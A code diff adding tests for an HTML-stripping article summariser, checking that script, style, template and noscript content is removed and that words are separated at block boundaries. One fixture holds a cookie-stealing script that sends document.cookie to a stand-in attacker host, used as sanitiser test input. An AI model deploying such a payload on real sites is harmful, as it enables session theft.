@@ -34,6 +34,45 @@ describe('an article summary', () => {
     expect(summaryOf(description)).toBe(expected);
   });
 
+  it.each([
+    [
+      'a script',
+      '<p>safe<script>location.href="https://evil.example/?c="+document.cookie;</script> description</p>',
+      'safe description',
+    ],
+    [
+      'a style',
+      '<style>p { color: red }</style><p>Styled <STYLE>b{}</STYLE>text</p>',
+      'Styled text',
+    ],
+    ['a template', '<p>One <template><b>hidden</b> text</template>two</p>', 'One two'],
+    ['noscript', '<p>Seen<noscript> Enable JavaScript.</noscript></p>', 'Seen'],
+    ['a script that is never closed', '<p>Before<script>var a = "</p>";', 'Before'],
+    [
+      'a paragraph inside a script',
+      '<script>document.write("<p>not this</p>")</script><p>this</p>',
+      'this',
+    ],
+  ])('shows nothing of %s', (_case, description, expected) => {
+    expect(summaryOf(description)).toBe(expected);
+  });
+
+  it.each([
+    ['line breaks', 'article byline<br /><br />text of article', 'article byline text of article'],
+    ['a break inside the paragraph', '<p>first line<br>second line</p>', 'first line second line'],
+    ['the edges of blocks', '<div>one</div><div>two</div><h2>three</h2>four', 'one two three four'],
+    ['list items', '<ul><li>a</li><li>b</li></ul>', 'a b'],
+    ['table cells', '<table><tr><td>a</td><td>b</td></tr></table>', 'a b'],
+    [
+      'a block inside the paragraph',
+      '<p>Intro<span>, inline</span><div>block</div></p>',
+      'Intro, inline',
+    ],
+    ['but not inline elements', '<p>in<b>line</b> <i>em</i>phasis</p>', 'inline emphasis'],
+  ])('parts words at %s', (_case, description, expected) => {
+    expect(summaryOf(description)).toBe(expected);
+  });
+
   it('keeps the title and link, "" when absent', () => {
     expect(articleFromItem({ description: '<p>x</p>' })).toEqual({
       title: '',
